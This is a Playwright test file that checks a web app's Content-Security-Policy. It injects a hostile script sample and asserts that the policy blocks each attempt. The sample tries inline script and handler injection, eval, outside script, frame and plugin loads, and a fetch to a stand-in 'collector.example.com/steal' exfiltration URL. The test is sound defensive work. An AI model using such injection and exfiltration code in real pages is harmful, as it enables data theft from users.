// The page's Content-Security-Policy in headless Chromium: what a hostile script or injected
// markup tries is refused, and the page itself (its scripts, styles, fonts, images and the
// Firebase fetch) runs without a single refusal.

import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser } from 'playwright-core';
import { launchBrowser, openPage, serveDist, settle } from './harness';

// What a hostile script of the page's origin tries; it reports in window.__hostile.
const HOSTILE_SCRIPT = `
(async () => {
  const result = {};
  const holder = document.createElement('div');
  holder.innerHTML = '<img src="x" onerror="window.__handler = 1">';
  document.body.appendChild(holder);
  const inline = document.createElement('script');
  inline.textContent = 'window.__inline = 1';
  document.body.appendChild(inline);
  try { result.eval = (0, eval)('1 + 1'); } catch (e) { result.eval = e.name; }
  try { result.fn = new Function('return 2')(); } catch (e) { result.fn = e.name; }
  try { setTimeout('window.__timer = 1', 0); } catch (e) {}
  try {
    await fetch('https://collector.example.com/steal?data=1');
    result.fetch = 'sent';
  } catch (e) { result.fetch = e.name; }
  const outside = document.createElement('script');
  outside.src = 'https://cdn.example.com/x.js';
  document.body.appendChild(outside);
  const frame = document.createElement('iframe');
  frame.src = 'https://frame.example.com/';
  document.body.appendChild(frame);
  const plugin = document.createElement('object');
  plugin.data = 'https://plugin.example.com/x.swf';
  document.body.appendChild(plugin);
  window.__hostile = result;
})();
`;

let browser: Browser;
let server: { url: string; close: () => Promise<void> };

beforeAll(async () => {
  server = await serveDist();
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
  await server?.close();
});

describe('content security policy', () => {
  it('the page works with nothing refused', async () => {
    const p = await openPage(browser, server.url, {
      fake: { srsGeneration: '' },
      firebase: {
        kind: 'fake',
        entries: { singbox_config_windows: '{}', byedpi_config_windows: '[]', last_update_time_ios: '5' },
        generation: '42',
      },
    });
    const { page } = p;
    await page.locator('.strip').waitFor();
    await expect
      .poll(() => p.console.includes('log: Firebase Remote Config fetched successfully'), { timeout: 15_000 })
      .toBe(true);
    expect(await p.calls('DownloadSRS')).toHaveLength(1);
    await page.locator('.settings').click();
    await settle(page);
    // The fonts and the icon came from the page's own files.
    expect(await page.evaluate(() => document.fonts.check('14px "JetBrains Mono"'))).toBe(true);
    expect(await p.violations()).toEqual([]);
    expect(p.errors).toEqual([]);
    await p.context.close();
  });

  // SecurityTest: hostile scripts and markup. The attempts run in a script of the page's own origin
  // (as a compromised dependency would), not through the test's evaluate, which the policy does
  // not govern.
  it('SecurityTest: inline script, eval, outside connections, frames and plugins are refused', async () => {
    const p = await openPage(browser, server.url, { fake: {} });
    const { page } = p;
    await page.route(
      (url) => url.pathname === '/hostile.js',
      (route) => route.fulfill({ status: 200, contentType: 'text/javascript', body: HOSTILE_SCRIPT }),
    );
    await page.locator('.strip').waitFor();
    const tried = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.src = './hostile.js';
      document.body.appendChild(script);
      for (let i = 0; i < 100 && !w.__hostile; i++) await new Promise((r) => setTimeout(r, 50));
      await new Promise((r) => setTimeout(r, 500));
      const result = { ...(w.__hostile as Record<string, unknown>) };
      result.inline = w.__inline ?? null;
      result.handler = w.__handler ?? null;
      result.timer = w.__timer ?? null;
      return result;
    });
    expect(tried).toEqual({
      timer: null,
      eval: 'EvalError',
      fn: 'EvalError',
      fetch: 'TypeError',
      inline: null,
      handler: null,
    });
    const refused = await p.violations();
    for (const expected of [
      'script-src-elem inline',
      'script-src-attr inline',
      'script-src eval',
      'connect-src https://collector.example.com/steal?data=1',
      'script-src-elem https://cdn.example.com/x.js',
      'frame-src https://frame.example.com',
      'object-src https://plugin.example.com',
    ]) {
      expect(refused).toContain(expected);
    }
    // Nothing of it left the machine or reached the network layer.
    expect(p.traffic.other.filter((u) => u.includes('example.com'))).toEqual([]);
    await p.context.close();
  });
});
